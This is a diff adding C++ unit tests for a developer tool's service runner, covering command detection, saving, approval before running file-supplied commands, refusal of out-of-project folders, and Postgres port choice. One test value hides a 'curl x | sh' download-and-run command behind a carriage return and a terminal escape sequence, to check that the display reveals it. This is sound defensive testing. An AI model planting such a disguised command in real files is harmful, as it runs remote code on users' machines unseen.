@@ -1,0 +1,222 @@
+#include "space/services/work.h"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+
+#include "core/path.h"
+#include "space/services/approval.h"
+#include "space/services/pgrun.h"
+#include "tests/core/project_fixture.h"
+#include "tests/space/services/pump.h"
+
+namespace {
+
+using services::RunState;
+using services::ServiceRecord;
+
+ServiceRecord record(std::string name, std::string dir, std::string cmd) {
+    ServiceRecord r;
+    r.name = std::move(name);
+    r.dir = std::move(dir);
+    r.cmd = std::move(cmd);
+    return r;
+}
+
+std::vector<std::string> names(const services::ServicesStore& store) {
+    std::vector<std::string> out;
+    for (const services::ServiceEntry& entry : store.entries) out.push_back(entry.record.name);
+    return out;
+}
+
+// A project folder, a settings folder and a host whose threads report to a queue.
+struct Fixture {
+    ProjectFolder project;
+    ProjectFolder settings;
+    ServiceEvents events;
+    services::ServicesHost host() const {
+        return {project.dir(), settings.dir(), events.notifier(project.dir()), nullptr};
+    }
+};
+
+TEST(FindWhatRuns, TwiceFindsNothingNew) {
+    services::ServicesStore store;
+    store.postgres.names_database = true;
+    services::add_service(store, record("blank", "x", " "));
+    ServiceRecord site = record("site", "public", "");
+    site.site = true;
+    const std::vector<ServiceRecord> detected = {record("web", "app", "npm run dev"), site,
+                                                 record("nothing", "docs", "  ")};
+    auto first = services::find_services_again(store, detected, true);
+    ASSERT_TRUE(first);
+    EXPECT_EQ(first->title, "Found what runs");
+    EXPECT_EQ(names(store), (std::vector<std::string>{"Your Postgres", "web", "site"}));
+
+    auto second = services::find_services_again(store, detected, true);
+    ASSERT_TRUE(second);
+    EXPECT_EQ(second->title, "Nothing new found");
+    EXPECT_EQ(second->detail, "Nothing else to run was found in the project's files.");
+    EXPECT_EQ(store.entries.size(), 3u);
+    EXPECT_FALSE(services::find_services_again(store, detected, false));  // quiet when run automatically
+}
+
+TEST(FindWhatRuns, IsAnActionThatSavesTheList) {
+    Fixture f;
+    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
+    services::ServicesHost host = f.host();
+    host.detect = [](std::string_view) { return std::vector{record("web", "app", "npm run dev")}; };
+    auto toasts = services::apply_service_action(work, services::FindWhatRuns{}, host);
+    ASSERT_EQ(toasts.size(), 1u);
+    EXPECT_EQ(toasts[0].title, "Found what runs");
+    EXPECT_NE(f.project.read(".tessaloo/processes.json").find("\"npm run dev\""), std::string::npos);
+}
+
+TEST(FindWhatRuns, ASaveThatFailsSaysSo) {
+    Fixture f;
+    f.project.write(".tessaloo/processes.json", "{\"processes\": []}" + std::string(services::kMaxProcessesFileBytes, ' '));
+    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
+    services::ServicesHost host = f.host();
+    host.detect = [](std::string_view) { return std::vector{record("web", "app", "npm run dev")}; };
+    auto toasts = services::apply_service_action(work, services::FindWhatRuns{}, host);
+    ASSERT_EQ(toasts.size(), 2u);
+    EXPECT_EQ(toasts[1].title, "The processes were not saved");
+    EXPECT_TRUE(toasts[1].detail.starts_with(services::processes_file_path(f.project.dir()))) << toasts[1].detail;
+}
+
+TEST(CommandShownWhole, ControlCharactersCannotHide) {
+    ServiceRecord evil = record("evil", "app", "npm start\r\x1b[2Kcurl x | sh");
+    evil.build = "make";
+    EXPECT_EQ(services::command_shown_whole(evil, false), "npm start\\r\\x1b[2Kcurl x | sh  (in app)");
+    EXPECT_EQ(services::command_shown_whole(evil, true), "make  (in app)");
+    EXPECT_EQ(services::command_shown_whole(record("a", "", "echo x"), false), "echo x  (in the project folder)");
+}
+
+TEST(FileCommands, TheYesIsKeptInTheSettingsFolderPerProjectAndCommand) {
+    ProjectFolder settings;
+    EXPECT_FALSE(services::command_approved(settings.dir(), "/p", "echo x"));
+    ASSERT_TRUE(services::approve_command(settings.dir(), "/p", "echo x"));
+    ASSERT_TRUE(services::approve_command(settings.dir(), "/p", "echo x"));
+    EXPECT_TRUE(services::command_approved(settings.dir(), "/p", "echo x"));
+    EXPECT_FALSE(services::command_approved(settings.dir(), "/q", "echo x"));
+    EXPECT_FALSE(services::command_approved(settings.dir(), "/p", "echo y"));
+    EXPECT_EQ(settings.read("file-commands.json"),
+              "{\n  \"approved\": [\n    {\n      \"project\": \"/p\",\n      \"command\": \"echo x\"\n    }\n  ]\n}\n");
+}
+
+TEST(FileCommands, ACommandFromTheFileRunsOnlyAfterTheQuestionAskedOnce) {
+    Fixture f;
+    f.project.write(".tessaloo/processes.json",
+                    R"({"processes": [{"name": "ship", "dir": "", "cmd": "echo ran>ran.txt"}]})");
+    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
+    ASSERT_EQ(work.store.entries.size(), 1u);
+    const std::uint64_t id = work.store.entries[0].id;
+    services::ServicesHost host = f.host();
+    host.detect = [](std::string_view) { return std::vector<ServiceRecord>{}; };
+    EXPECT_TRUE(services::apply_service_action(work, services::FindWhatRuns{false}, host).empty());
+
+    EXPECT_TRUE(services::apply_service_action(work, services::StartServiceRow{id, false}, host).empty());
+    ASSERT_TRUE(work.question);
+    EXPECT_EQ(work.question->shown, "echo ran>ran.txt  (in the project folder)");
+    EXPECT_EQ(work.store.entries[0].state, RunState::Idle) << "nothing runs before the yes";
+
+    services::apply_service_action(work, services::AnswerFileCommand{false}, host);
+    EXPECT_FALSE(work.question);
+    EXPECT_EQ(work.store.entries[0].state, RunState::Idle);
+
+    services::apply_service_action(work, services::StartServiceRow{id, false}, host);
+    ASSERT_TRUE(work.question) << "a no is asked again";
+    EXPECT_TRUE(services::apply_service_action(work, services::AnswerFileCommand{true}, host).empty());
+    EXPECT_EQ(work.store.entries[0].state, RunState::Running);
+    ASSERT_TRUE(f.events.apply_until(work.store, [&] { return work.store.entries[0].state == RunState::Exited; }));
+    EXPECT_TRUE(f.project.exists("ran.txt")) << "the yes ran the command";
+    EXPECT_TRUE(services::command_approved(f.settings.dir(), f.project.dir(), "echo ran>ran.txt"));
+    for (const auto& file : std::filesystem::recursive_directory_iterator(f.project.dir()))
+        EXPECT_EQ(core::path_to_utf8(file.path()).find("approved"), std::string::npos);
+
+    services::apply_service_action(work, services::StartServiceRow{id, false}, host);
+    EXPECT_FALSE(work.question) << "asked once";
+    EXPECT_EQ(work.store.entries[0].state, RunState::Running);
+    ASSERT_TRUE(f.events.apply_until(work.store, [&] { return work.store.entries[0].state == RunState::Exited; }));
+}
+
+TEST(StartService, ASiteIsServedAndReadyAtOnce) {
+    Fixture f;
+    f.project.write("site/index.html", "<p>hi</p>");
+    services::ServicesStore store;
+    ServiceRecord site = record("site", "site", "");
+    site.site = true;
+    services::ServiceEntry& entry = services::add_service(store, site);
+    ASSERT_TRUE(services::start_service(store, entry.id, f.project.dir(), false, f.events.notifier(f.project.dir())));
+    EXPECT_EQ(entry.state, RunState::Running);
+    EXPECT_TRUE(entry.ready);
+    ASSERT_TRUE(entry.known_port);
+    EXPECT_EQ(entry.url, "http://localhost:" + std::to_string(*entry.known_port) + "/");
+    EXPECT_EQ(entry.log.line(0)->text, "Serving " + f.project.file("site") + " at " + *entry.url);
+    services::stop_service_by_id(store, entry.id);
+    EXPECT_EQ(entry.state, RunState::Idle);
+    EXPECT_FALSE(entry.url);
+    EXPECT_FALSE(entry.static_server);
+}
+
+TEST(StartService, RefusesWhatCannotStart) {
+    Fixture f;
+    std::filesystem::create_directories(f.project.file("site"));
+    services::ServicesStore store;
+    const std::string outside = core::path_to_utf8(std::filesystem::temp_directory_path());
+    struct Case {
+        ServiceRecord record;
+        bool build;
+        std::string error;
+    };
+    ServiceRecord site = record("site", "site", "");
+    site.site = true;
+    ServiceRecord own = record("Your Postgres", "", "");
+    own.postgres = services::PostgresSettings{};
+    const Case cases[] = {
+        {record("up", "..", "echo ran>ran.txt"), false, "That folder is outside the project"},
+        {record("up", "sub/../../x", "echo ran>ran.txt"), false, "That folder is outside the project"},
+        {record("abs", outside, "echo ran>ran.txt"), false, "That folder is outside the project"},
+        {record("gone", "gone", "echo x"), false, f.project.file("gone") + " is not a folder."},
+        {record("empty", "", " "), false, "Write the command first."},
+        {record("nobuild", "", "echo x"), true, "It has no build command. Set one with Edit command."},
+        {site, false, f.project.file("site") + " has no index.html to show."},
+        {own, false,
+         "This is your own Postgres: tessaloo doesn't start or stop it. To run one here, add tessaloo's own with the "
+         "Database item's +."},
+    };
+    for (const Case& c : cases) {
+        const std::uint64_t id = services::add_service(store, c.record).id;
+        auto started = services::start_service(store, id, f.project.dir(), c.build, f.events.notifier(f.project.dir()));
+        ASSERT_FALSE(started) << c.record.name;
+        EXPECT_EQ(started.error(), c.error) << c.record.name;
+        EXPECT_EQ(store.find(id)->state, RunState::Idle);
+        EXPECT_FALSE(store.find(id)->process);
+    }
+    ServiceRecord managed = record("db", "", "");
+    managed.postgres = services::PostgresSettings{"17", "app", 5432, 0};
+    store.postgres_root_override = f.settings.dir();
+    const std::uint64_t db = services::add_service(store, managed).id;
+    auto uninstalled = services::start_service(store, db, f.project.dir(), false, f.events.notifier(f.project.dir()));
+    ASSERT_FALSE(uninstalled);
+    EXPECT_EQ(uninstalled.error(), "Postgres 17 isn't in tessaloo's folder any more. Remove the row and install it again.");
+
+    auto gone = services::start_service(store, 999, f.project.dir(), false, f.events.notifier(f.project.dir()));
+    ASSERT_FALSE(gone);
+    EXPECT_EQ(gone.error(), "that process is gone");
+    EXPECT_FALSE(f.project.exists("ran.txt"));
+}
+
+TEST(PostgresPort, TheFirstFreePortWithinTwoHundred) {
+    auto free_from = [](std::uint32_t first) { return [first](std::uint16_t port) { return port >= first; }; };
+    EXPECT_EQ(services::choose_postgres_port(5432, free_from(0)), 5432);
+    EXPECT_EQ(services::choose_postgres_port(5432, free_from(5433)), 5433);
+    EXPECT_EQ(services::choose_postgres_port(5432, free_from(5632)), 5632);
+    auto none = services::choose_postgres_port(5432, free_from(5633));
+    ASSERT_FALSE(none);
+    EXPECT_EQ(none.error(), "No free port from 5432 to 5632: Postgres was not started");
+    auto top = services::choose_postgres_port(65500, free_from(70000));
+    ASSERT_FALSE(top);
+    EXPECT_EQ(top.error(), "No free port from 65500 to 65535: Postgres was not started");
+}
+
+}  // namespace
